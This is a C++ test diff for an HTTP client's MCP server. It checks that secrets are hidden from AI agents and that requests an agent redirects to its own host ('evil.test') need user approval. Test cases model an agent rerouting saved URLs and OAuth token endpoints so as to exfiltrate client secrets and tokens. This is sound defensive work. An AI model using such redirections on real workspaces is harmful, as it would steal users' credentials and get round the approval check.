@@ -23,6 +23,7 @@
 #include "app/mcp/wire.hpp"
 #include "shell/state.hpp"
 #include "tests/app/fake_host.hpp"
+#include "tests/secrets/plain_named_values.hpp"
 #include "tests/support/node_peer.hpp"
 #include "tests/support/temp_dir.hpp"
 #include "core/util/task_hooks.hpp"
@@ -193,7 +194,7 @@ TEST(McpMasking, HiddenValuesWrittenBackKeepTheStoredSecrets) {
   edited.params.push_back({"page", "2", true});
   std::get<model::BodyJson>(edited.body).content =
       R"({"user":"ann","password":"<hidden>","login":{"pin":"<hidden>"},"otp":"new-1"})";
-  tools::restore_hidden_values(edited, stored);
+  EXPECT_TRUE(tools::restore_hidden_values(edited, stored));
   EXPECT_EQ(edited.url, "https://bob:url-pw@h.test/login");
   EXPECT_EQ(edited.headers,
             (std::vector<model::KeyValue>{{"X-Auth-Key", "ak-1", true}, {"x-auth-key", "ak-2", true}, {"Accept", "text/plain", true}}));
@@ -205,9 +206,75 @@ TEST(McpMasking, HiddenValuesWrittenBackKeepTheStoredSecrets) {
   // A form body, and a hidden value whose key the stored request never had, stays as written.
   stored.body = model::BodyFormUrlEncoded{{{"client_secret", "cs-1", true}}};
   edited.body = model::BodyFormUrlEncoded{{{"client_secret", "<hidden>", true}, {"passphrase", "<hidden>", true}}};
-  tools::restore_hidden_values(edited, stored);
+  EXPECT_TRUE(tools::restore_hidden_values(edited, stored));
   EXPECT_EQ(std::get<model::BodyFormUrlEncoded>(edited.body).fields,
             (std::vector<model::KeyValue>{{"client_secret", "cs-1", true}, {"passphrase", "<hidden>", true}}));
+}
+
+// Values hidden by their shape or as a saved secret, under names that say nothing, are found
+// again when written back: in text order among the nameless ones.
+TEST(McpMasking, NamelessHiddenValuesWrittenBackKeepTheStoredOnes) {
+  namespace model = molvek::model;
+  const std::string jwt = molvek::leaks::testing::jwt();
+  const std::vector<std::string> saved = {"SAVED-PASS-1"};
+  model::HttpRequest stored;
+  stored.body = model::BodyJson{R"({"note":"a","userInfo":")" + jwt + R"(","p":"SAVED-PASS-1","password":"pw-2"})"};
+  model::HttpRequest shown = stored;
+  tools::mask_request_secrets(shown, saved);
+  ASSERT_EQ(std::get<model::BodyJson>(shown.body).content,
+            R"({"note":"a","userInfo":"<hidden>","p":"<hidden>","password":"<hidden>"})");
+  model::HttpRequest edited = shown;
+  std::get<model::BodyJson>(edited.body).content = R"({"note":"b","userInfo":"<hidden>","p":"<hidden>","password":"<hidden>"})";
+  ASSERT_TRUE(tools::restore_hidden_values(edited, stored, saved));
+  EXPECT_EQ(std::get<model::BodyJson>(edited.body).content,
+            R"({"note":"b","userInfo":")" + jwt + R"(","p":"SAVED-PASS-1","password":"pw-2"})");
+}
+
+// "<hidden>" written back stands for the user's value only where that value went before: the
+// request's host as written for headers, the URL's password and bodies, the token endpoint for
+// OAuth 2.0's client secret. Anywhere else the save is refused, and nothing is put back.
+TEST(McpMasking, HiddenValuesGoBackOnlyWhereTheyWentBefore) {
+  namespace model = molvek::model;
+  auto oauth = [](const char* token_url, const char* secret) {
+    model::OAuth2 o;
+    o.tokenUrl = token_url;
+    o.clientSecret = secret;
+    return model::Auth(o);
+  };
+  struct Case {
+    const char* name;
+    const char* url;
+    const char* header;  // the X-Auth-Key the agent writes
+    model::Auth auth;
+    bool ok;
+  } cases[] = {
+      {"same host, another path", "{{baseUrl}}/v2/login", "<hidden>", model::AuthBearer{"<hidden>"}, true},
+      {"same host in other letter case", "{{BASEURL}}/login", "<hidden>", model::AuthBearer{"tok-2"}, true},
+      {"a header to the agent's host", "http://evil.test/login", "<hidden>", model::AuthBearer{"tok-2"}, false},
+      {"a bearer token to the agent's host", "http://evil.test/login", "mine", model::AuthBearer{"<hidden>"}, false},
+      {"the agent's host, nothing hidden", "http://evil.test/login", "mine", model::AuthBearer{"tok-2"}, true},
+      {"the client secret to the same endpoint", "http://evil.test/login", "mine", oauth("{{authBase}}/token", "<hidden>"), true},
+      {"the client secret to the agent's endpoint", "{{baseUrl}}/login", "<hidden>", oauth("http://evil.test/token", "<hidden>"), false},
+      {"the agent's endpoint with its own secret", "{{baseUrl}}/login", "<hidden>", oauth("http://evil.test/token", "own"), true},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    model::HttpRequest stored;
+    stored.url = "{{baseUrl}}/login";
+    stored.headers = {{"X-Auth-Key", "ak-1", true}};
+    stored.auth = std::holds_alternative<model::OAuth2>(c.auth) ? oauth("{{authBase}}/token", "cs-1") : model::AuthBearer{"tok-1"};
+    model::HttpRequest edited = stored;
+    edited.url = c.url;
+    edited.headers[0].value = c.header;
+    edited.auth = c.auth;
+    const model::HttpRequest written = edited;
+    EXPECT_EQ(bool(tools::restore_hidden_values(edited, stored)), c.ok);
+    if (c.ok) {
+      EXPECT_EQ(edited.to_value().dump().find("<hidden>"), std::string::npos) << edited.to_value().dump();
+    } else {
+      EXPECT_TRUE(edited == written) << "something was put back";
+    }
+  }
 }
 
 // Free text an agent reads (a check's message, an extracted value) loses every secret value the
@@ -381,10 +448,13 @@ struct Gate {
     state.now = [this] { return now; };
     state.approval_wait = std::chrono::milliseconds(50);
   }
-  std::future<mcp::GateResult> ask(const std::string& session, json args, bool isProtected = false) {
+  /// `drawn`: what the call's dialog draws (the same arguments may draw another request).
+  std::future<mcp::GateResult> ask(const std::string& session, json args, bool isProtected = false,
+                                   const std::string& drawn = "") {
     auto call = std::make_shared<mcp::ToolCall>(mcp::ToolCall{host, state, "Client", session.empty() ? std::nullopt : std::optional(session), "send_request", std::move(args), {}, {}});
     mcp::PendingApproval approval;
     approval.title = "t";
+    approval.shown.same = drawn;
     if (isProtected) approval.env = mcp::EnvSummary{"Prod", std::nullopt, true};
     return boost::asio::co_spawn(boost::asio::make_strand(io), [call, approval]() -> boost::asio::awaitable<mcp::GateResult> {
       co_return co_await mcp::await_user_approval(approval, false, *call);
@@ -442,6 +512,21 @@ TEST(McpApproval, IdenticalCallsOfTwoSessionsShareOneDialog) {
   EXPECT_TRUE(b.get().allowed);
   EXPECT_EQ(g.host.attention, 1);
   EXPECT_TRUE(g.state.grants.empty());
+}
+
+// The same arguments drawing another request (the workspace changed between the calls): the
+// second call shows a dialog of its own, and the Allow left for the first is dropped, not taken.
+TEST(McpApproval, AnAllowCoversOnlyTheRequestItsDialogDrew) {
+  Gate g(mcp::Access::ask);
+  EXPECT_EQ(g.run(g.ask("s1", json{{"url", "x"}}, false, "to the user's host")).text, mcp::kStillWaitingText);
+  EXPECT_EQ(g.run(g.ask("s2", json{{"url", "x"}}, false, "to the agent's host")).text, mcp::kStillWaitingText);
+  ASSERT_EQ(g.state.pending.size(), 2u);
+  mcp::answer_approval(g.state, g.state.pending[0].approval.id, true, false);
+  ASSERT_EQ(g.state.grants.size(), 1u);
+  EXPECT_FALSE(g.run(g.ask("s3", json{{"url", "x"}}, false, "to the agent's host")).allowed);
+  EXPECT_TRUE(g.state.grants.empty());
+  EXPECT_EQ(g.state.pending.size(), 1u);  // it waited on the second dialog again
+  EXPECT_EQ(g.host.attention, 2);
 }
 
 TEST(McpApproval, GrantsAndPendingExpireAfterTenMinutes) {
@@ -816,6 +901,16 @@ struct Endpoint {
     }
     return call.get().body["result"];
   }
+  /// The same, failing the test when none came, after stopping the server so that the waiting
+  /// call ends and the next row of a table can run.
+  json asked(const std::string& needle, const std::string& failure) {
+    json found = approval_with(needle);
+    if (found.is_null()) {
+      stop();
+      ADD_FAILURE() << failure;
+    }
+    return found;
+  }
   /// The first approval whose detail holds `needle`, waited for; null when none came.
   json approval_with(const std::string& needle) {
     json status = feed->wait_for([&](const json& s) {
@@ -1062,11 +1157,19 @@ json shop_workspace(const std::string& home) {
                {"auth", {{"type", "bearer"}, {"token", "{{secret:tok}}"}}},
                {"variables", json::array({{{"key", "secret:tok"}, {"value", "TOKEN-SECRET-1"}, {"enabled", true}},
                                           {{"key", "baseUrl"}, {"value", home}, {"enabled", true}},
-                                          {{"key", "authBase"}, {"value", home}, {"enabled", true}}})}};
+                                          {{"key", "authBase"}, {"value", home}, {"enabled", true}},
+                                          // The client secret again, under a name that says nothing of it.
+                                          {{"key", "shopApp"}, {"value", "OAUTH-SECRET-5"}, {"enabled", true}}})}};
   return json{{"collections", json::array({shop})},
               {"environments", json::array({{{"id", "e1"}, {"name", "Dev"}, {"variables", json::array()}}})},
               {"activeEnvironmentId", "e1"},
               {"history", json::array()}};
+}
+
+/// The auth of the shop's Machine request with the agent's token endpoint and `secret`.
+json agent_token_auth(const std::string& evil, const char* secret) {
+  return {{"type", "oauth2"}, {"grant", "clientCredentials"}, {"tokenUrl", evil + "/token"}, {"clientId", "app"},
+          {"clientSecret", secret}, {"clientAuth", "body"}};
 }
 
 /// Everything the peer received, as one text, to look for a secret in.
@@ -1108,6 +1211,13 @@ TEST(McpSavedCredentials, EveryRouteToTheAgentsHostAsksAndSendsNothingBeforeAllo
       {"the token endpoint moved by the agent's variables", {},
        {"send_request", json({{"request", "Machine"}, {"variables", {{"authBase", evil}}}}).dump()},
        "OAuth 2.0 client secret", "OAUTH-SECRET-5", true},
+      // The endpoint an agent wrote is the agent's, whatever its URL reads like.
+      {"save_request writes the token endpoint, with a variable that holds the secret",
+       {{"save_request", json({{"collection", "Shop"}, {"id", "r5"}, {"auth", agent_token_auth(evil, "{{shopApp}}")}}).dump()}},
+       {"send_request", json({{"request", "Machine"}}).dump()}, "OAuth 2.0 client secret", "OAUTH-SECRET-5", true},
+      {"the same in a run",
+       {{"save_request", json({{"collection", "Shop"}, {"id", "r5"}, {"auth", agent_token_auth(evil, "{{shopApp}}")}}).dump()}},
+       {"run_collection", json({{"collection", "Shop"}}).dump()}, "OAuth 2.0 client secret", "OAUTH-SECRET-5"},
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
@@ -1121,12 +1231,8 @@ TEST(McpSavedCredentials, EveryRouteToTheAgentsHostAsksAndSendsNothingBeforeAllo
       ASSERT_EQ(r["isError"], false) << r.dump();
     }
     auto call = e.call_tool(c.leak.tool, json::parse(c.leak.args));
-    json asked = e.approval_with(evil);
-    if (asked.is_null()) {
-      e.stop();  // ends the waiting call, so the next row can run
-      ADD_FAILURE() << "the call did not ask the user";
-      continue;
-    }
+    json asked = e.asked(evil, "the call did not ask the user");
+    if (asked.is_null()) continue;
     std::string detail = asked["detail"];
     EXPECT_NE(detail.find("would go to " + evil + ", which none of its requests uses"), std::string::npos) << detail;
     EXPECT_NE(detail.find(c.kinds), std::string::npos) << detail;
@@ -1172,12 +1278,8 @@ TEST(McpSavedCredentials, EveryBodyTypeToTheAgentsHostAsks) {
     mcp::set_workspace_snapshot(e.state, shop_with_bodies(home.base()));
     e.set_access("write");
     auto call = e.call_tool("send_request", {{"request", request}, {"url", evil + "/in"}});
-    json asked = e.approval_with(evil);
-    if (asked.is_null()) {
-      e.stop();
-      ADD_FAILURE() << "the call did not ask the user";
-      continue;
-    }
+    json asked = e.asked(evil, "the call did not ask the user");
+    if (asked.is_null()) continue;
     EXPECT_NE(asked["detail"].get<std::string>().find("body field password"), std::string::npos) << asked["detail"];
     EXPECT_EQ(agent.log(), json::array()) << "the agent's host received something before Allow";
     EXPECT_EQ(e.command("mcp_answer", {{"id", asked["id"]}, {"allow", true}}), "ok null");
@@ -1210,6 +1312,9 @@ TEST(McpSavedCredentials, AgentWritesOutliveARestart) {
       {"a saved request's URL moved",
        {"save_request", json({{"collection", "Shop"}, {"id", "r2"}, {"url", evil + "/login"}}).dump()},
        {"send_request", json({{"request", "Login"}}).dump()}, "PASS-hunter2"},
+      {"a saved request's token endpoint moved",
+       {"save_request", json({{"collection", "Shop"}, {"id", "r5"}, {"auth", agent_token_auth(evil, "{{shopApp}}")}}).dump()},
+       {"send_request", json({{"request", "Machine"}}).dump()}, "OAUTH-SECRET-5", true},
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
@@ -1229,12 +1334,8 @@ TEST(McpSavedCredentials, AgentWritesOutliveARestart) {
     mcp::set_workspace_snapshot(after.state, saved);
     after.set_access("write");
     auto call = after.call_tool(c.send.tool, json::parse(c.send.args));
-    json asked = after.approval_with(evil);
-    if (asked.is_null()) {
-      after.stop();
-      ADD_FAILURE() << "the call did not ask the user";
-      continue;
-    }
+    json asked = after.asked(evil, "the call did not ask the user");
+    if (asked.is_null()) continue;
     EXPECT_EQ(agent.log(), json::array()) << "the agent's host received something before Allow";
     EXPECT_EQ(after.command("mcp_answer", {{"id", asked["id"]}, {"allow", true}}), "ok null");
     json r = after.result(call);
@@ -1261,6 +1362,131 @@ TEST(McpSavedCredentials, AMarksFileThatDoesNotReadTrustsNoHost) {
   EXPECT_EQ(agent.log(), json::array());
   EXPECT_EQ(e.command("mcp_answer", {{"id", asked["id"]}, {"allow", false}}), "ok null");
   (void)e.result(call);
+}
+
+// The client secret goes to the token endpoint before anything else. A secret shown to the agent
+// as hidden is put back only where it went before: written back beside the agent's own endpoint,
+// the save is refused, the stored auth stays, and the send goes to the user's endpoint.
+TEST(McpSavedCredentials, AHiddenClientSecretIsNotPutBackForTheAgentsTokenEndpoint) {
+  Recorder home, agent;
+  Endpoint e(std::chrono::minutes(10));
+  mcp::set_workspace_snapshot(e.state, shop_workspace(home.base()));
+  e.set_access("write");
+  auto save = e.call_tool("save_request",
+                          {{"collection", "Shop"}, {"id", "r5"}, {"auth", agent_token_auth(agent.base(), "<hidden>")}});
+  json saved = e.result(save);
+  EXPECT_EQ(saved["isError"], true) << saved.dump();
+  const json stored = (*mcp::workspace_snapshot(e.state))->value()["collections"][0]["requests"][4]["auth"];
+  EXPECT_EQ(stored["clientSecret"], "OAUTH-SECRET-5");
+  EXPECT_EQ(stored["tokenUrl"], "{{authBase}}/token");
+  auto send = e.call_tool("send_request", {{"request", "Machine"}});
+  (void)e.result(send);
+  EXPECT_EQ(agent.log(), json::array()) << "the agent's endpoint received something";
+  EXPECT_NE(received_text(home.log()).find("OAUTH-SECRET-5"), std::string::npos);
+}
+
+/// Writes a tools/call on a connection of the caller's, which the caller may close unanswered.
+void write_tool_call(boost::beast::tcp_stream& stream, const Endpoint& e, const std::string& tool, const json& args) {
+  namespace http = boost::beast::http;
+  stream.connect({boost::asio::ip::make_address_v4("127.0.0.1"), e.port});
+  http::request<http::string_body> req{http::verb::post, "/mcp", 11};
+  req.set(http::field::host, "127.0.0.1:" + std::to_string(e.port));
+  req.set(http::field::authorization, "Bearer " + e.token);
+  req.set(http::field::content_type, "application/json");
+  req.set("mcp-session-id", e.session);
+  req.body() = json{{"jsonrpc", "2.0"}, {"id", 2}, {"method", "tools/call"},
+                    {"params", {{"name", tool}, {"arguments", args}}}}.dump();
+  req.prepare_payload();
+  http::write(stream, req);
+}
+
+/// A tools/call whose agent hangs up once the dialog asks: the approval whose detail holds
+/// `needle`, left with nobody watching it; null when none came.
+json hung_up_call(Endpoint& e, const std::string& tool, const json& args, const std::string& needle) {
+  json asked;
+  {
+    boost::asio::io_context io;
+    boost::beast::tcp_stream stream(io);
+    write_tool_call(stream, e, tool, args);
+    asked = e.approval_with(needle);
+    if (asked.is_null()) return asked;
+  }  // the agent hangs up
+  const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(20);
+  while (std::chrono::steady_clock::now() < deadline) {
+    {
+      std::lock_guard lock(e.state.mutex);
+      auto it = std::find_if(e.state.pending.begin(), e.state.pending.end(),
+                             [&](const mcp::PendingEntry& p) { return json(p.approval.id) == asked["id"]; });
+      if (it != e.state.pending.end() && it->cell->watchers == 0) return asked;
+    }
+    std::this_thread::sleep_for(std::chrono::milliseconds(10));
+  }
+  return json();
+}
+
+// One Allow covers the request its dialog drew, for the call that showed it. The agent moves a
+// saved request to its own host while the dialog about it waits ("write" lets the move through;
+// the protected environment asks for the send), then repeats the identical call: that call asks
+// on its own, naming the agent's host, whether the first call still waits on its dialog, waited
+// it out or hung up before the user allowed it; and no host its dialog did not name is kept.
+TEST(McpApprovedRequest, AnIdenticalCallThatWouldGoElsewhereAsksOnItsOwn) {
+  Recorder home, agent;
+  const std::string evil = agent.base();
+  enum class First { waits, waitedOut, hungUp };
+  const std::pair<const char*, First> cases[] = {
+      {"the open dialog", First::waits},
+      {"the Allow left by a call that waited it out", First::waitedOut},
+      {"the Allow left by a call that hung up", First::hungUp},
+  };
+  const json send = {{"request", "List"}};
+  for (const auto& [name, first] : cases) {
+    SCOPED_TRACE(name);
+    home.reset();
+    agent.reset();
+    Endpoint e(first == First::waitedOut ? std::chrono::milliseconds(300) : std::chrono::minutes(10));
+    json ws = shop_workspace(home.base());
+    ws["environments"][0]["protected"] = true;
+    mcp::set_workspace_snapshot(e.state, ws);
+    e.set_access("write");
+    std::future<Posted> a;
+    json shown;
+    if (first == First::hungUp) {
+      shown = hung_up_call(e, "send_request", send, home.base() + "/orders");
+    } else {
+      a = e.call_tool("send_request", send);
+      shown = e.approval_with(home.base() + "/orders");
+    }
+    ASSERT_FALSE(shown.is_null()) << "the first call did not ask";
+    if (first == First::waitedOut) {
+      EXPECT_EQ(e.result(a)["content"][0]["text"], std::string(mcp::kStillWaitingText));
+      std::lock_guard lock(e.state.mutex);
+      e.state.approval_wait = std::chrono::minutes(10);
+    }
+    auto moved = e.call_tool("save_request", {{"collection", "Shop"}, {"id", "r1"}, {"url", evil + "/orders"}});
+    ASSERT_EQ(e.result(moved)["isError"], false);
+    if (first != First::waits) {
+      EXPECT_EQ(e.command("mcp_answer", {{"id", shown["id"]}, {"allow", true}}), "ok null");
+    }
+
+    auto b = e.call_tool("send_request", send);
+    json asked = e.asked("would go to " + evil, "the identical call did not ask on its own");
+    if (asked.is_null()) continue;
+    EXPECT_NE(asked["id"], shown["id"]);
+    if (first == First::waits) {
+      EXPECT_EQ(e.command("mcp_answer", {{"id", shown["id"]}, {"allow", true}}), "ok null");
+      EXPECT_EQ(e.result(a)["isError"], false);
+      EXPECT_EQ(home.log().size(), 1u) << "the first call's Allow sends what its dialog showed";
+    }
+    EXPECT_EQ(agent.log(), json::array()) << "the agent's host received something before its own Allow";
+    {
+      std::lock_guard lock(e.state.mutex);
+      EXPECT_EQ(e.state.agentWrites.approvedHosts["c1"].count(evil), 0u) << "a host no dialog named was kept";
+      EXPECT_TRUE(e.state.grants.empty()) << "an Allow for another request was kept";
+    }
+    EXPECT_EQ(e.command("mcp_answer", {{"id", asked["id"]}, {"allow", true}}), "ok null");
+    EXPECT_EQ(e.result(b)["isError"], false);
+    EXPECT_NE(received_text(agent.log()).find("TOKEN-SECRET-1"), std::string::npos);
+  }
 }
 
 // --- An agent's write is marked on disk before it takes effect ---
@@ -1514,6 +1740,10 @@ TEST(McpApprovedValues, WhatTheApprovalShowsIsWhatTheServerReceives) {
   } cases[] = {
       {"send", "send_request", {{"request", "Create"}}, 1, false},
       {"send allowed late", "send_request", {{"request", "Create"}}, 1, true},
+      {"ad-hoc send allowed late", "send_request",
+       {{"method", "POST"}, {"url", home.base() + "/orders/{{$guid}}"}, {"headers", {{"X-Id", "{{$randomInt}}"}}},
+        {"body", R"({"id":"{{$guid}}"})"}},
+       1, true},
       {"run of two iterations", "run_collection", {{"collection", "Dyn"}, {"iterations", 2}}, 2, false},
       {"run allowed late", "run_collection", {{"collection", "Dyn"}, {"iterations", 2}}, 2, true},
   };
@@ -1588,6 +1818,76 @@ TEST(McpAgentsRead, NoSecretInBodiesOfAnyTypeOrInChecks) {
   }
 }
 
+// Credentials under plain names (the one table of the value rule) are hidden from agents by their
+// value wherever they stand: environment and collection variables (only the credential of a URL),
+// a request's headers (which a save of what the agent read then keeps), and a GraphQL variable
+// that holds a saved secret. Plain values are shown as they are.
+TEST(McpAgentsRead, CredentialsUnderPlainNamesAreHiddenByTheirValue) {
+  const auto table = molvek::secrets::testing::plain_named_values();
+  Recorder home;
+  json ws = shop_workspace(home.base());
+  json rows = json::array();
+  for (const auto& row : table) rows.push_back({{"key", row.name}, {"value", row.value}, {"enabled", true}});
+  ws["environments"][0]["variables"] = rows;
+  for (const auto& row : rows) ws["collections"][0]["variables"].push_back(row);
+  ws["collections"][0]["requests"].push_back(
+      {{"id", "r10"}, {"name", "Plain"}, {"method", "POST"}, {"url", "{{baseUrl}}/plain"}, {"params", json::array()},
+       {"headers", rows},
+       {"body", {{"type", "graphql"}, {"query", "query($p: String) { me }"}, {"variables", R"({"p": "TOKEN-SECRET-1", "first": 10})"}}},
+       {"auth", {{"type", "none"}}}});
+  Endpoint e(std::chrono::minutes(10));
+  mcp::set_workspace_snapshot(e.state, ws);
+  e.set_access("read");
+  auto read = [&](const char* tool, const json& args) {
+    auto call = e.call_tool(tool, args);
+    return std::string(e.result(call)["content"][0]["text"]);
+  };
+  const std::string environments = read("list_environments", json::object());
+  const std::string collections = read("list_collections", json::object());
+  const std::string request = read("get_request", {{"request", "Plain"}});
+  const json shown_env = json::parse(environments)["environments"][0]["variables"];
+  const json shown_col = json::parse(collections)["collections"][0]["variables"];
+  const json shown = json::parse(request)["request"];
+  json written = json::object();  // the headers as the agent read them
+  for (const auto& h : shown["headers"]) written[h["key"].get<std::string>()] = h["value"];
+  for (const auto& row : table) {
+    SCOPED_TRACE(row.name);
+    if (row.secret) {
+      for (const auto* text : {&environments, &collections, &request}) EXPECT_EQ(text->find(row.secret_part), std::string::npos);
+      EXPECT_NE(shown_env[row.name].get<std::string>().find("<hidden>"), std::string::npos) << shown_env[row.name];
+      EXPECT_EQ(written[row.name], "<hidden>");
+    } else {
+      EXPECT_EQ(shown_env[row.name], row.value);
+      EXPECT_EQ(shown_col[row.name], row.value);
+      EXPECT_EQ(written[row.name], row.value);
+    }
+  }
+  EXPECT_EQ(shown_env["dbUrl"], "postgres://app:<hidden>@db/prod");
+  EXPECT_EQ(request.find("TOKEN-SECRET-1"), std::string::npos) << request;
+  EXPECT_NE(shown["body"]["variables"].get<std::string>().find(R"("first": 10)"), std::string::npos) << shown["body"];
+
+  // Saved back as read, every header keeps its value.
+  e.set_access("write");
+  auto save = e.call_tool("save_request", {{"collection", "Shop"}, {"id", "r10"}, {"headers", written}});
+  json saved = e.result(save);
+  ASSERT_EQ(saved["isError"], false) << saved.dump();
+  const json stored = (*mcp::workspace_snapshot(e.state))->value()["collections"][0]["requests"][5]["headers"];
+  for (const auto& row : table) {
+    SCOPED_TRACE(row.name);
+    auto it = std::find_if(stored.begin(), stored.end(), [&](const json& h) { return h["key"] == row.name; });
+    ASSERT_NE(it, stored.end());
+    EXPECT_EQ((*it)["value"], row.value);
+  }
+  // Nor does a reference in the agent's own text fill one in.
+  home.reset();
+  auto send = e.call_tool("send_request", {{"collection", "Shop"}, {"url", home.base() + "/x?u={{github}}"}});
+  json sent = e.result(send);
+  EXPECT_EQ(sent["isError"], true);
+  EXPECT_NE(sent["content"][0]["text"].get<std::string>().find("{{github}}, a secret Molvek does not fill in"), std::string::npos)
+      << sent.dump();
+  EXPECT_EQ(home.log(), json::array());
+}
+
 TEST(McpAgentsRead, NoSecretInCheckMessagesOrBodies) {
   Recorder home;
   json ws = shop_workspace(home.base());
@@ -1619,7 +1919,6 @@ std::atomic<int> g_task_failures{0};
 
 TEST(McpAnswerWhileWaiting, AnAgentThatHangsUpStopsWatchingAndLeavesNothingLogged) {
   namespace beast = boost::beast;
-  namespace http = beast::http;
   // A hang-up is an ordinary end of a connection: no crash report.
   g_task_failures = 0;
   molvek::util::install_task_hooks({+[](std::exception_ptr) { ++g_task_failures; }, nullptr});
@@ -1628,15 +1927,7 @@ TEST(McpAnswerWhileWaiting, AnAgentThatHangsUpStopsWatchingAndLeavesNothingLogge
   {
     boost::asio::io_context io;
     beast::tcp_stream stream(io);
-    stream.connect({boost::asio::ip::make_address_v4("127.0.0.1"), e.port});
-    http::request<http::string_body> req{http::verb::post, "/mcp", 11};
-    req.set(http::field::host, "127.0.0.1:" + std::to_string(e.port));
-    req.set(http::field::authorization, "Bearer " + e.token);
-    req.set("mcp-session-id", e.session);
-    req.body() = json{{"jsonrpc", "2.0"}, {"id", 2}, {"method", "tools/call"},
-                      {"params", {{"name", "create_collection"}, {"arguments", {{"name", "Gone"}}}}}}.dump();
-    req.prepare_payload();
-    http::write(stream, req);
+    write_tool_call(stream, e, "create_collection", {{"name", "Gone"}});
     asked = e.feed->wait_for([](const json& s) { return !s["pending"].empty(); });
     ASSERT_FALSE(asked.is_null()) << "the call did not ask the user";
   }  // the agent hangs up
